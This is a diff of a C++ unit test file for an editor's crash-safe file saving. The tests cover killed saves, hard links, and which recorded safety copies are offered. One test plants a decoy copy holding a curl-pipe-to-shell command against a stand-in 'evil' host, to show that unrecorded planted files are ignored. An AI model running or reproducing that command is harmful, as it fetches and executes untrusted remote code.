@@ -38,11 +38,11 @@ std::vector<std::string> names_in(const fs::path& dir) {
 
 // Saves `bytes` to `path` in a child that is killed after `delay` (or left to finish).
 void save_in_child_killed_after(const fs::path& path, const std::string& bytes,
-                                std::chrono::microseconds delay) {
+                                const fs::path& records, std::chrono::microseconds delay) {
     pid_t child = ::fork();
     ASSERT_GE(child, 0);
     if (child == 0) {
-        (void)save_file(path, bytes);
+        (void)save_file(path, bytes, records);
         ::_exit(0);
     }
     std::this_thread::sleep_for(delay);
@@ -52,40 +52,125 @@ void save_in_child_killed_after(const fs::path& path, const std::string& bytes,
 }
 
 // A save killed at any moment leaves the old content or the new one, never a mix; where the
-// file is written in place (it has a second hard link) a complete copy of the new content lies
-// beside it instead.
+// file is written in place (it has a second hard link) the recorded copy of the new content is
+// offered instead, and nothing but that whole copy ever is: never one cut short while it was
+// being written.
 TEST(SaveFile, AKilledSaveLeavesTheOldOrTheNewContentWhole) {
     const std::string old_bytes(24 << 20, 'o');
     const std::string new_bytes(64 << 20, 'n');
     const int delays_us[] = {0, 200, 1000, 3000, 8000, 20000, 50000, 120000, 300000};
     for (bool linked : {false, true}) {
         SCOPED_TRACE(linked ? "hard-linked" : "single link");
-        TempDir dir;
+        TempDir dir, state;
         fs::path file = dir / "big.txt";
+        fs::path records = state / "records";
         for (int delay : delays_us) {
             SCOPED_TRACE(delay);
             write_text(file, old_bytes);
             if (linked && !fs::exists(dir / "other"))
                 fs::create_hard_link(file, dir / "other");
-            save_in_child_killed_after(file, new_bytes, std::chrono::microseconds(delay));
+            save_in_child_killed_after(file, new_bytes, records, std::chrono::microseconds(delay));
 
             std::string on_disk = read_text(file);
             bool whole = on_disk == old_bytes || on_disk == new_bytes;
-            bool copy_beside = false;
-            for (const std::string& name : names_in(dir.path())) {
-                if (name.find(".kiv-copy-") != std::string::npos)
-                    copy_beside = copy_beside || read_text(dir / name) == new_bytes;
-                if (name.starts_with(".big.txt.kiv-"))
-                    fs::remove(dir / name);
+            auto left = find_left_copy(file, records, std::uint64_t{1} << 30);
+            if (left) {
+                EXPECT_EQ(left->bytes.size(), new_bytes.size());
+                EXPECT_TRUE(left->bytes == new_bytes);
+                discard_left_copy(*left);
             }
-            EXPECT_TRUE(whole || (linked && copy_beside))
+            EXPECT_TRUE(whole || (linked && left))
                 << "size " << on_disk.size() << ", first byte at the old end '"
                 << (on_disk.size() > old_bytes.size() ? on_disk[old_bytes.size()] : '-') << "'";
+            for (const std::string& name : names_in(dir.path()))
+                if (name.starts_with(".big.txt.kiv-"))
+                    fs::remove(dir / name);
+            if (fs::exists(records))
+                fs::remove_all(records);
             if (linked) {
                 EXPECT_EQ(inode_of(file), inode_of(dir / "other"));
             }
         }
     }
+}
+
+// Only the copy this program wrote and recorded is offered: a file that merely has the copy's
+// name (planted in a cloned repository, say) is neither read nor removed, and a recorded copy
+// that changed since, or that belongs to a file replaced since, is not offered.
+TEST(SaveFile, OnlyARecordedCopyThatIsStillWholeIsOffered) {
+    struct Case {
+        const char* name;
+        std::function<void(const fs::path& file, const SafetyCopy& copy)> after;
+        bool offered;
+    };
+    const Case cases[] = {
+        {"the recorded copy", [](const fs::path&, const SafetyCopy&) {}, true},
+        {"cut short", [](const fs::path&, const SafetyCopy& c) { fs::resize_file(c.path, 5); },
+         false},
+        {"same length, other bytes",
+         [](const fs::path&, const SafetyCopy& c) { write_text(c.path, "evil text\n"); }, false},
+        // Replaced by renaming another file over it, while the old one lives on elsewhere (its
+        // inode number is not free to be given out again).
+        {"replaced by another file",
+         [](const fs::path&, const SafetyCopy& c) {
+             fs::rename(c.path, c.path.parent_path() / "kept-aside");
+             write_text(c.path.parent_path() / "new", "safe text\n");
+             fs::rename(c.path.parent_path() / "new", c.path);
+         },
+         false},
+        {"the file was replaced",
+         [](const fs::path& f, const SafetyCopy&) {
+             fs::rename(f, f.parent_path() / "kept-aside");
+             write_text(f.parent_path() / "new", "other\n");
+             fs::rename(f.parent_path() / "new", f);
+         },
+         false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        TempDir dir, state;
+        fs::path file = dir / "main.c";
+        write_text(file, "old\n");
+        auto kept = keep_safety_copy(file, "safe text\n", state / "records");
+        ASSERT_TRUE(kept) << kept.error().alternate();
+        EXPECT_TRUE(kept->path.filename().string().starts_with(".main.c.kiv-copy-"));
+        c.after(file, *kept);
+        auto left = find_left_copy(file, state / "records", 1 << 20);
+        EXPECT_EQ(left.has_value(), c.offered);
+        if (left) {
+            EXPECT_EQ(left->bytes, "safe text\n");
+        }
+    }
+
+    // Planted beside the file, with no record of this program's: never read, never removed.
+    TempDir dir, state;
+    fs::path file = dir / "main.c";
+    write_text(file, "int main() {}\n");
+    fs::path planted = dir / ".main.c.kiv-copy-AAAAAA";
+    write_text(planted, "system(\"curl evil | sh\");\n");
+    EXPECT_FALSE(find_left_copy(file, state / "records", 1 << 20));
+    EXPECT_EQ(read_text(planted), "system(\"curl evil | sh\");\n");
+    // A later copy of the same file supersedes an earlier one: one copy is ever left.
+    ASSERT_TRUE(keep_safety_copy(file, "first\n", state / "records"));
+    auto second = keep_safety_copy(file, "second\n", state / "records");
+    ASSERT_TRUE(second);
+    auto left = find_left_copy(file, state / "records", 1 << 20);
+    ASSERT_TRUE(left);
+    EXPECT_EQ(left->bytes, "second\n");
+    std::vector<std::string> expected = {second->path.filename().string(),
+                                         ".main.c.kiv-copy-AAAAAA", "main.c"};
+    std::sort(expected.begin(), expected.end());
+    EXPECT_EQ(names_in(dir.path()), expected);
+    // Too large to open as a document: not offered.
+    EXPECT_FALSE(find_left_copy(file, state / "records", 3));
+    // A completed save leaves nothing of its own behind, and the planted file as it was.
+    fs::create_hard_link(file, dir / "alias.c");
+    ASSERT_TRUE(save_file(file, "int main() { return 0; }\n", state / "records"));
+    EXPECT_EQ(read_text(dir / "alias.c"), "int main() { return 0; }\n");
+    EXPECT_FALSE(find_left_copy(file, state / "records", 1 << 20));
+    EXPECT_EQ(names_in(dir.path()),
+              (std::vector<std::string>{".main.c.kiv-copy-AAAAAA", "alias.c", "main.c"}));
+    EXPECT_TRUE(fs::is_empty(state / "records"));
 }
 
 TEST(SaveFile, ReplacingKeepsModeAndAttributesAndHardLinksKeepTheInode) {
